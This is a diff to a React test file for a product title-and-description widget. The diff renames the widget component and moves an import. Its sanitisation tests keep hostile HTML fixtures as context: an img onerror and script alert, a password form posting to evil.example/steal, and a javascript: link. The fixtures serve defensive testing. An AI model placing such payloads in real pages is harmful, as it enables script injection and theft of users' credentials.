@@ -1,12 +1,12 @@
 import { fireEvent, render, screen, within } from '@testing-library/react';
 import userEvent from '@testing-library/user-event';
+import { Language } from '@/shared/product_editor/language';
 import { setUrlLauncher } from '../../../platform/url_launcher';
 import { FakeUrlLauncher } from '../../../test/platform/url_launcher_fake';
 import { setUpTestApp, withTestServer } from '../../../test/test_app';
 import { Product, Translations } from '../../product/domain/models/product';
-import { Language } from '../../splash/domain/models/language';
 import { appContentLanguage, htmlToReadableText, plainText, textsForLanguage } from './description_texts';
-import { TitleAndDescriptionWidget } from './title_and_description_widget';
+import { ProductDetailsTitleAndDescriptionWidget } from './product_details_title_and_description_widget';
 
 withTestServer();
 
@@ -71,7 +71,7 @@ describe('the description block', () => {
   const languages = [new Language('ru', 'Русский'), new Language('en', 'English')];
 
   it('shows one tab per language and switches the texts with them', async () => {
-    render(<TitleAndDescriptionWidget translations={english} languages={languages} product={own} />);
+    render(<ProductDetailsTitleAndDescriptionWidget translations={english} languages={languages} product={own} />);
     expect(screen.getByRole('tab', { name: 'Русский (ru)' })).toHaveAttribute('aria-selected', 'true');
     expect(screen.getByText('Плед шерстяной')).toBeInTheDocument();
     await userEvent.click(screen.getByRole('tab', { name: 'English (en)' }));
@@ -80,7 +80,13 @@ describe('the description block', () => {
   });
 
   it('says there is no description, as a paragraph and without a link, when every text is empty', async () => {
-    render(<TitleAndDescriptionWidget translations={[]} languages={languages} product={new Product({ id: 2 })} />);
+    render(
+      <ProductDetailsTitleAndDescriptionWidget
+        translations={[]}
+        languages={languages}
+        product={new Product({ id: 2 })}
+      />,
+    );
     for (const tab of ['Русский (ru)', 'English (en)']) {
       await userEvent.click(screen.getByRole('tab', { name: tab }));
       expect(screen.getByTestId('description-text')).toHaveTextContent('Нет описания');
@@ -93,7 +99,7 @@ describe('the description block', () => {
   it('opens a long description into its sanitised formatting and closes it again', async () => {
     const long = `<p><b>Состав</b>: ${'мягкая шерсть мериноса, '.repeat(30)}</p><img src=x onerror="alert(1)"><script>alert(2)</script>`;
     render(
-      <TitleAndDescriptionWidget
+      <ProductDetailsTitleAndDescriptionWidget
         translations={[]}
         languages={languages}
         product={new Product({ id: 3, name: 'Плед', details: long })}
@@ -116,7 +122,7 @@ describe('the description block', () => {
       <form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Войти</button></form>
       <a href="https://evil.example/" target="_top">Подробнее</a><a href="javascript:alert(1)">Скрипт</a>`;
     render(
-      <TitleAndDescriptionWidget
+      <ProductDetailsTitleAndDescriptionWidget
         translations={[]}
         languages={languages}
         product={new Product({ id: 4, name: 'Плед', details: hostile })}
@@ -134,7 +140,7 @@ describe('the description block', () => {
   });
 
   it('shows no link for a description that fits in three lines', async () => {
-    render(<TitleAndDescriptionWidget translations={[]} languages={languages} product={own} />);
+    render(<ProductDetailsTitleAndDescriptionWidget translations={[]} languages={languages} product={own} />);
     await new Promise((r) => requestAnimationFrame(r));
     expect(screen.queryByRole('button', { name: 'Показать ещё' })).not.toBeInTheDocument();
   });
